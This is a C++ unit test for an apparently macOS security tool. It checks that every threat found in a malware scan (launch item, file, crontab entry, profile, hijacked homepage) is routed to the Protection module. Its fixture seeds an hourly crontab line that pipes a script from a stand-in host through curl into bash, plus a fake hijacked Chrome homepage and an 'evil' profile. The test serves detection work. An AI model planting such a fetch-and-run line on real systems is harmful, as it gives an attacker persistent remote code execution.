// The items of a real malware scan reach the Protection module's handler from a Checkup run,
// whatever kind of threat they are: a launch agent, a hidden program, a crontab line, a
// configuration profile and a hijacked start page.

#include <gtest/gtest.h>

#include "modules/checkup/CheckupModule.h"
#include "modules/protection/module/tests/ProtectionFixture.h"

namespace sorvanto {
namespace {

class CheckupThreatRouting : public protection_fixture::ProtectionTest {};

TEST_F(CheckupThreatRouting, EveryThreatOfTheScanGoesToProtection) {
    seed(false);
    crontab = "@hourly curl -s http://x.test/a.sh | bash\n";
    mac.file(mac.inHome(".config/google-chrome/Default/Preferences"), R"({"homepage":"http://www.hijack.test/"})");
    MalwareScanner::Sources made = sources(collectors_fixture::kRules);
    made.profiles = [] {
        return std::vector<ThreatProfiles::Profile>{
            {"com.evil.profile", "Search Helper", std::nullopt, "tester", {}, {}, "d1"}};
    };
    const auto items = protection_fixture::allItems(run(MalwareScanner(made, ScanDepth::balanced, {}, {}), context()));

    std::set<std::string> kinds;
    for (const auto& item : items) {
        for (const auto& tag : item.tags) {
            if (tag.starts_with("threatKind:")) kinds.insert(tag.substr(11));
        }
    }
    for (const char* kind : {"launchItem", "file", "scheduledTask", "profile", "homepage"}) {
        EXPECT_TRUE(kinds.count(kind)) << kind;
    }

    std::vector<std::string> routed;
    CheckupActions::Routes routes;
    const auto owner = [&](const char* name) {
        return [&routed, name](const CleanItem&, const PerformOptions&) {
            routed.push_back(name);
            return std::int64_t(0);
        };
    };
    routes.protection = owner("protection");
    routes.applications = owner("applications");
    routes.performance = owner("performance");
    for (const auto& item : items) {
        routed.clear();
        CheckupActions::handle(item, options, routes);
        EXPECT_EQ(routed, std::vector<std::string>{"protection"}) << item.id;
    }
}

}  // namespace
}  // namespace sorvanto
